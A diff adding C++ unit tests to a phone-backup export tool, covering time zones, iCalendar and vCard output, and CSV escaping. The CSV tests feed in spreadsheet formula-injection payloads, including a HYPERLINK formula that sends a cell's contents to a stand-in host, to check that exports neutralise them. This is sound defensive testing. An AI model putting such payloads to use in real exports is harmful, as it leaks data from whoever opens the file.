@@ -2,6 +2,7 @@
 // see make-fixtures.sh there), their errors, and the tables, CSV and text
 // the phone-data window builds on them.
 #include <gtest/gtest.h>
+#include <libical/ical.h>
 
 #include <clocale>
 #include <cstdlib>
@@ -9,6 +10,8 @@
 #include <fstream>
 #include <iterator>
 #include <map>
+#include <set>
+#include <sstream>
 #include <string>
 #include <vector>
 
@@ -18,6 +21,7 @@
 #include "phonedata/details.h"
 #include "phonedata/import_losses.h"
 #include "phonedata/restore_check.h"
+#include "phonedata/interchange.h"
 #include "phonedata/sms_backup.h"
 #include "phonedata/sms_places.h"
 #include "phonedata/tables.h"
@@ -413,7 +417,11 @@ TEST_F(PhoneData, CsvQuotesWhatNeedsItAndReadsBackTheSameCells) {
   ASSERT_EQ(records.size(), rows.size() + 1);
   for (std::size_t r = 0; r < rows.size(); ++r) {
     ASSERT_EQ(records[r + 1].size(), 6u);
-    for (std::size_t c = 0; c < 6; ++c) EXPECT_EQ(records[r + 1][c], messages.CellText(rows[r], c));
+    for (std::size_t c = 0; c < 6; ++c) {
+      // A cell a spreadsheet would take for a formula ("+420...") has a quote first.
+      const std::string cell(messages.CellText(rows[r], c));
+      EXPECT_EQ(records[r + 1][c], (cell.find_first_of("=+-@") == 0 ? "'" : "") + cell);
+    }
   }
 
   EXPECT_EQ(ReadCsv("a,b\nc,\n"), (std::vector<std::vector<std::string>>{{"a", "b"}, {"c", ""}}));
@@ -672,6 +680,323 @@ TEST_F(PhoneData, DetailsGiveEveryFieldOfAnEntry) {
   const std::string todo = TodoText(backup.todos[0]);
   EXPECT_NE(todo.find("Text: " + backup.todos[0].text + "\n"), std::string::npos) << todo;
   EXPECT_NE(todo.find("Done: "), std::string::npos) << todo;
+}
+
+// Sets the machine's zone for one block.
+class Zone {
+ public:
+  explicit Zone(const char* zone) {
+    setenv("TZ", zone, 1);
+    tzset();
+  }
+  ~Zone() {
+    setenv("TZ", "UTC", 1);
+    tzset();
+  }
+};
+
+// A backup of phone data in the tool's 8-bit form with the given sections.
+std::string Backup(const std::string& sections) {
+  return "[Backup]\nIMEI = \"356000000000001\"\nPhone = \"Test phone\"\nDateTime = 20260301T090000Z\n\n" + sections;
+}
+
+// One stored message of an SMS backup: `hex` is its text as UTF-16 digits.
+std::string SmsSection(int n, const char* dateTime, const std::string& hex, const char* number = "+420123456789") {
+  char section[64];
+  std::snprintf(section, sizeof section, "[SMSBackup%03d]\n", n);
+  return std::string(section) + "PDU = Deliver\nDateTime = " + dateTime + "\nState = Read\nNumber = \"" + number +
+         "\"\nText00 = " + hex + "\nCoding = Unicode_No_Compression\nFolder = 1\n\n";
+}
+
+std::string Hex(const std::u16string& text) {
+  std::string out;
+  char unit[8];
+  for (char16_t c : text) {
+    std::snprintf(unit, sizeof unit, "%04X", static_cast<unsigned>(c));
+    out += unit;
+  }
+  return out;
+}
+
+// The content lines of an iCalendar or vCard text, unfolded.
+std::vector<std::string> Unfolded(const std::string& text) {
+  std::vector<std::string> lines;
+  std::size_t at = 0;
+  while (at < text.size()) {
+    std::size_t end = text.find("\r\n", at);
+    if (end == std::string::npos) end = text.size();
+    const std::string line = text.substr(at, end - at);
+    if (!line.empty() && line[0] == ' ' && !lines.empty())
+      lines.back() += line.substr(1);
+    else
+      lines.push_back(line);
+    at = end + 2;
+  }
+  return lines;
+}
+
+// What every file of both formats must be: CR LF line ends only, no line
+// over 75 octets, none cut inside a UTF-8 character, no blank lines.
+void ExpectWellFormedLines(const std::string& text) {
+  ASSERT_FALSE(text.empty());
+  EXPECT_EQ(text.substr(text.size() - 2), "\r\n");
+  std::size_t at = 0;
+  while (at < text.size()) {
+    const std::size_t end = text.find("\r\n", at);
+    ASSERT_NE(end, std::string::npos) << "a line without CR LF at " << at;
+    const std::string line = text.substr(at, end - at);
+    EXPECT_LE(line.size(), 75u) << line;
+    EXPECT_FALSE(line.empty()) << "a blank line at " << at;
+    EXPECT_EQ(line.find_first_of("\r\n"), std::string::npos) << line;
+    EXPECT_TRUE(IsUtf8(line)) << "a character cut by folding: " << line;
+    at = end + 2;
+  }
+}
+
+TEST_F(PhoneData, PhoneClockTimesShowAsThePhoneHoldsThemAndMessageTimesConvert) {
+  const PhoneBackup data = ReadBackup(
+      Backup("[Calendar001]\nLocation = 1\nType = Meeting\nText = \"Porada\"\nStartTime = 20260301T080000Z\n"
+             "StopTime = 20260301T093000Z\nToneAlarm = 20260301T074500Z\n\n"
+             "[Calendar002]\nLocation = 2\nType = Birthday\nText = \"Narozeniny\"\nStartTime = 20260301T000000Z\n\n"
+             "[TODO001]\nLocation = 1\nPriority = High\nText = \"Zavolat\"\nDueTime = 20260301T170000Z\n\n"));
+  // 07:00 UTC: 08:00 in Prague (winter), 02:00 in New York.
+  const std::vector<Message> messages = ReadSmsBackup(SmsSection(0, "20260301T070000Z", Hex(u"Ahoj")));
+  ASSERT_EQ(data.calendar.size(), 2u);
+  ASSERT_EQ(messages.size(), 1u);
+  const struct {
+    const char* zone;
+    const char* message;
+  } zones[] = {
+      {"Europe/Prague", "2026-03-01 08:00"}, {"America/New_York", "2026-03-01 02:00"}, {"UTC", "2026-03-01 07:00"}};
+  for (const auto& z : zones) {
+    SCOPED_TRACE(z.zone);
+    const Zone zone(z.zone);
+    const Table calendar = CalendarTable(data.calendar);
+    EXPECT_EQ(calendar.CellText(0, 1), "2026-03-01 08:00");
+    EXPECT_EQ(calendar.CellText(0, 2), "2026-03-01 09:30");
+    EXPECT_EQ(calendar.CellText(0, 5), "2026-03-01 07:45");
+    EXPECT_EQ(calendar.CellText(1, 1), "2026-03-01 00:00") << "an all-day entry stays on its day";
+    EXPECT_EQ(TodoTable(data.todos).CellText(0, 1), "2026-03-01 17:00");
+    EXPECT_NE(CalendarText(data.calendar[1]).find("Start: 2026-03-01 00:00\n"), std::string::npos);
+    EXPECT_NE(TodoText(data.todos[0]).find("Due: 2026-03-01 17:00\n"), std::string::npos);
+    const auto csv = ReadCsv(TableAsCsv(calendar, calendar.AllRows()));
+    EXPECT_EQ(csv[1][1], "2026-03-01 08:00");
+    EXPECT_EQ(csv[2][1], "2026-03-01 00:00");
+    // Messages are UTC and show in the machine's zone.
+    EXPECT_EQ(MessagesTable(messages).CellText(0, 0), z.message);
+
+    // iCalendar: the phone's clock as floating time, the whole day as a date.
+    const std::vector<std::string> lines =
+        Unfolded(CalendarAsICalendar(data.calendar, {0, 1}, {data.imei, 1767225600}));
+    const std::set<std::string> set(lines.begin(), lines.end());
+    for (const char* line : {"DTSTART:20260301T080000", "DTEND:20260301T093000", "DTSTART;VALUE=DATE:20260301",
+                             "TRIGGER:-PT15M", "DTSTAMP:20260101T000000Z"})
+      EXPECT_EQ(set.count(line), 1u) << line;
+    const std::vector<std::string> todo = Unfolded(TodosAsICalendar(data.todos, {0}, {data.imei, 1767225600}));
+    EXPECT_EQ(std::count(todo.begin(), todo.end(), "DUE:20260301T170000"), 1);
+  }
+}
+
+TEST_F(PhoneData, ICalendarExportIsReadBackByLibicalWithEveryTextAsItWas) {
+  // Czech letters, commas, semicolons, a backslash, a line break, a NUL and
+  // a text long enough to be folded with a two-byte letter at the fold.
+  const std::string longText =
+      "Porada týmu, kancelář 4; přinést zálohy \\ podklady\nDruhý řádek: " + std::string(40, 'x') + "ěščřžýáíé" +
+      std::string(30, 'y') + "ŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽ";
+  std::vector<CalendarEntry> events(4);
+  for (std::size_t i = 0; i < events.size(); ++i) {
+    events[i].location = 7;  // the same place and text twice: the UIDs must differ anyway
+    events[i].kind = "Meeting";
+    events[i].start.Parse("20261215T090000Z", true);
+  }
+  events[0].text = longText;
+  events[0].place = "Brno; sál A, 2. patro";
+  events[1].text = "Schůzka";
+  events[2].text = "Schůzka";
+  events[3].text = std::string("nul\0byte", 8);
+  events[3].kind = "Call";
+  events[3].phone = "+420777000111";
+  events[3].alarm.Parse("20261215T084500Z", true);
+  const std::string ics = CalendarAsICalendar(events, {0, 1, 2, 3}, {"356000000000001", 1767225600});
+  ExpectWellFormedLines(ics);
+  EXPECT_EQ(ics.rfind("BEGIN:VCALENDAR\r\nVERSION:2.0\r\n", 0), 0u) << ics;
+  EXPECT_EQ(ics.find('\0'), std::string::npos);
+  EXPECT_EQ(ics.find("=C3"), std::string::npos) << "no quoted-printable";
+
+  icalcomponent* calendar = icalparser_parse_string(ics.c_str());
+  ASSERT_NE(calendar, nullptr);
+  std::vector<std::string> summaries, locations, uids;
+  for (icalcomponent* e = icalcomponent_get_first_component(calendar, ICAL_VEVENT_COMPONENT); e;
+       e = icalcomponent_get_next_component(calendar, ICAL_VEVENT_COMPONENT)) {
+    summaries.emplace_back(icalcomponent_get_summary(e) ? icalcomponent_get_summary(e) : "");
+    locations.emplace_back(icalcomponent_get_location(e) ? icalcomponent_get_location(e) : "");
+    uids.emplace_back(icalcomponent_get_uid(e));
+    EXPECT_EQ(icalcomponent_count_properties(e, ICAL_DTSTAMP_PROPERTY), 1);
+    EXPECT_EQ(icalcomponent_count_properties(e, ICAL_XLICERROR_PROPERTY), 0) << "libical found a fault";
+  }
+  EXPECT_EQ(summaries, (std::vector<std::string>{longText, "Schůzka", "Schůzka",
+                                                 "nul\xE2\x90\x80"
+                                                 "byte"}));
+  EXPECT_EQ(locations[0], "Brno; sál A, 2. patro");
+  EXPECT_EQ(std::set<std::string>(uids.begin(), uids.end()).size(), 4u) << "every UID its own";
+  // The same entries give the same UIDs next time (a calendar takes a second
+  // import as an update), and another phone's other ones.
+  const std::vector<std::string> again = Unfolded(CalendarAsICalendar(events, {0, 1, 2, 3}, {"356000000000001", 0}));
+  const std::vector<std::string> other = Unfolded(CalendarAsICalendar(events, {0}, {"356000000000002", 0}));
+  EXPECT_EQ(std::count(again.begin(), again.end(), "UID:" + uids[2]), 1);
+  EXPECT_EQ(std::count(other.begin(), other.end(), "UID:" + uids[0]), 0);
+  icalcomponent_free(calendar);
+
+  // The real tool's backup: every entry, its text as read, one STATUS a to-do.
+  const PhoneBackup backup = ReadBackup(Fixture("phone-unicode.backup"));
+  const std::string todos = TodosAsICalendar(backup.todos, {0, 1, 2, 3}, {backup.imei, 0});
+  ExpectWellFormedLines(todos);
+  icalcomponent* parsed = icalparser_parse_string(todos.c_str());
+  ASSERT_NE(parsed, nullptr);
+  std::size_t i = 0;
+  for (icalcomponent* t = icalcomponent_get_first_component(parsed, ICAL_VTODO_COMPONENT); t;
+       t = icalcomponent_get_next_component(parsed, ICAL_VTODO_COMPONENT), ++i) {
+    ASSERT_LT(i, backup.todos.size());
+    EXPECT_EQ(std::string(icalcomponent_get_summary(t)), backup.todos[i].text);
+    EXPECT_EQ(icalcomponent_count_properties(t, ICAL_STATUS_PROPERTY), 1);
+    EXPECT_EQ(icalcomponent_get_status(t), backup.todos[i].completed ? ICAL_STATUS_COMPLETED : ICAL_STATUS_NEEDSACTION);
+  }
+  EXPECT_EQ(i, backup.todos.size());
+  EXPECT_EQ(icalcomponent_count_components(parsed, ICAL_VEVENT_COMPONENT), 0);
+  icalcomponent_free(parsed);
+  const std::string chosen = CalendarAsICalendar(backup.calendar, {1, 3}, {backup.imei, 0});
+  ExpectWellFormedLines(chosen);
+  icalcomponent* two = icalparser_parse_string(chosen.c_str());
+  ASSERT_NE(two, nullptr);
+  EXPECT_EQ(icalcomponent_count_components(two, ICAL_VEVENT_COMPONENT), 2);
+  EXPECT_EQ(std::string(icalcomponent_get_summary(icalcomponent_get_first_component(two, ICAL_VEVENT_COMPONENT))),
+            backup.calendar[1].text);
+  icalcomponent_free(two);
+}
+
+TEST_F(PhoneData, VCardExportHasOneTelPerNumberWithItsTypeAndEscapedValues) {
+  const struct {
+    const char* kind;
+    const char* place;
+    const char* type;
+  } types[] = {
+      {"NumberMobile", "", "CELL"},      {"NumberWork", "", "WORK,VOICE"},
+      {"NumberHome", "", "HOME,VOICE"},  {"NumberFax", "", "FAX"},
+      {"NumberFax", "Home", "HOME,FAX"}, {"NumberPager", "", "PAGER"},
+      {"NumberGeneral", "", "VOICE"},    {"NumberGeneral", "Work", "WORK,VOICE"},
+      {"NumberOther", "", "VOICE"},      {"NumberMobile", "Work", "WORK,CELL"},
+      {"NumberVideo", "", "VIDEO"},      {"NumberMessaging", "", "MSG"},
+  };
+  for (const auto& t : types) EXPECT_EQ(VCardTelType({t.kind, t.place, "1"}), t.type) << t.kind << " " << t.place;
+
+  const PhoneBackup backup = ReadBackup(Fixture("phone-unicode.backup"));
+  std::vector<std::size_t> all(backup.contacts.size());
+  for (std::size_t i = 0; i < all.size(); ++i) all[i] = i;
+  const std::string vcf = ContactsAsVCard(backup.contacts, all);
+  ExpectWellFormedLines(vcf);
+  // One card a contact, each with its numbers one TEL each, in their order.
+  std::vector<std::vector<std::string>> tels;
+  std::vector<std::string> notes;
+  for (const std::string& line : Unfolded(vcf)) {
+    if (line == "BEGIN:VCARD") tels.emplace_back(), notes.emplace_back();
+    if (line.rfind("TEL;", 0) == 0) tels.back().push_back(line);
+    if (line.rfind("NOTE:", 0) == 0) notes.back() = line;
+    if (line.rfind("VERSION:", 0) == 0) {
+      EXPECT_EQ(line, "VERSION:3.0");
+    }
+  }
+  ASSERT_EQ(tels.size(), backup.contacts.size());
+  for (std::size_t c = 0; c < tels.size(); ++c) {
+    ASSERT_EQ(tels[c].size(), backup.contacts[c].numbers.size()) << c;
+    for (std::size_t n = 0; n < tels[c].size(); ++n) {
+      const ContactNumber& number = backup.contacts[c].numbers[n];
+      EXPECT_EQ(tels[c][n], "TEL;TYPE=" + VCardTelType(number) + ":" + number.number);
+    }
+  }
+  EXPECT_EQ(tels[0], (std::vector<std::string>{"TEL;TYPE=CELL:+420777000111", "TEL;TYPE=WORK,VOICE:+420222333444",
+                                               "TEL;TYPE=HOME,VOICE:+420222999888"}));
+  EXPECT_EQ(notes[0], "NOTE:Met at the conference\\, likes \"tea\"\\, coffee\\, too");
+  EXPECT_EQ(notes[3], "NOTE:First line\\nsecond line\\; semi\\, comma \\\\ backslash");
+  EXPECT_NE(vcf.find("FN:Мария Иванова\r\nN:Иванова;Мария;;;\r\n"), std::string::npos) << vcf;
+  // The selection alone, with no blank lines around it.
+  const std::string one = ContactsAsVCard(backup.contacts, {1});
+  ExpectWellFormedLines(one);
+  EXPECT_EQ(CountBlocks(one, "VCARD"), 1u);
+  EXPECT_EQ(one.rfind("BEGIN:VCARD\r\nVERSION:3.0\r\n", 0), 0u);
+  EXPECT_EQ(one.substr(one.size() - 11), "END:VCARD\r\n");
+
+  // A value longer than a line folds between characters, never inside one.
+  const std::string folded = FoldContentLine("NOTE:" + std::string(69, 'a') + "ž" + std::string(100, 'b'));
+  ExpectWellFormedLines(folded);
+  EXPECT_EQ(folded.substr(0, 76), "NOTE:" + std::string(69, 'a') + "\r\n") << "ž would make 76 octets";
+  EXPECT_EQ(Unfolded(folded), (std::vector<std::string>{"NOTE:" + std::string(69, 'a') + "ž" + std::string(100, 'b')}));
+}
+
+TEST_F(PhoneData, CsvCellsNeverBecomeFormulasNorCarryRawNulBytes) {
+  const struct {
+    std::string cell;
+    const char* written;  // the cell as the record has it
+  } cases[] = {
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")",
+       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Click\"\")\""},
+      {"+420777000111", "'+420777000111"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\t=1", "'\t=1"},
+      {"\r=1", "\"'\r=1\""},
+      {"a=b", "a=b"},
+      {"5555", "5555"},
+      {std::string("a\0b", 3),
+       "a\xE2\x90\x80"
+       "b"},
+      {std::string("=\0", 2), "'=\xE2\x90\x80"},
+  };
+  for (const auto& c : cases) {
+    std::string out;
+    AppendCsvRecord(out, {c.cell});
+    EXPECT_EQ(out, std::string(c.written) + "\r\n") << c.cell;
+    EXPECT_EQ(out.find('\0'), std::string::npos);
+  }
+
+  // A received message with a formula and a NUL: a mark in the table, a
+  // quote and the mark in the CSV.
+  std::vector<Message> messages =
+      ReadSmsBackup(SmsSection(0, "20260301T070000Z", Hex(u"=HYPERLINK(\"http://evil.example\")")) +
+                    SmsSection(1, "20260301T070000Z", Hex(std::u16string(u"a\0b", 3)), "-1"));
+  ASSERT_EQ(messages.size(), 2u);
+  const Table table = MessagesTable(messages);
+  EXPECT_EQ(table.CellText(1, 4),
+            "a\xE2\x90\x80"
+            "b");
+  const std::string csv = TableAsCsv(table, table.AllRows());
+  EXPECT_EQ(csv.find('\0'), std::string::npos);
+  const auto records = ReadCsv(csv);
+  EXPECT_EQ(records[1][4], "'=HYPERLINK(\"http://evil.example\")");
+  EXPECT_EQ(records[1][3], "'+420123456789");
+  EXPECT_EQ(records[2][3], "'-1");
+
+  // Contacts: each kind of number in its own column.
+  const PhoneBackup backup = ReadBackup(Fixture("phone-unicode.backup"));
+  const auto contacts = ReadCsv(ContactsAsCsv(backup.contacts, {0, 2, 3, 5}));
+  ASSERT_EQ(contacts.size(), 5u);
+  const std::vector<std::string> header = {"Name",   "First name", "Last name", "Nickname", "Company",
+                                           "Mobile", "Home",       "Work",      "Fax",      "Pager",
+                                           "Other",  "E-mail",     "Note",      "Memory",   "Location"};
+  EXPECT_EQ(contacts[0], header);
+  const auto at = [&](std::size_t row, const char* column) {
+    return contacts[row][std::find(header.begin(), header.end(), column) - header.begin()];
+  };
+  EXPECT_EQ(at(1, "Name"), "Jan Novák");
+  EXPECT_EQ(at(1, "Mobile"), "'+420777000111");
+  EXPECT_EQ(at(1, "Work"), "'+420222333444");
+  EXPECT_EQ(at(1, "Home"), "'+420222999888");
+  EXPECT_EQ(at(1, "E-mail"), "jan.novak@example.cz");
+  EXPECT_EQ(at(2, "Work"), "'+390612345678");
+  EXPECT_EQ(at(2, "Fax"), "'+390612345679");
+  EXPECT_EQ(at(3, "Home"), "'+4930123456");
+  EXPECT_EQ(at(3, "Other"), "'+4930999999") << "a general number without a place";
+  EXPECT_EQ(at(4, "Memory"), "SIM");
+  EXPECT_EQ(at(4, "Name"), "Mama");
 }
 
 }  // namespace
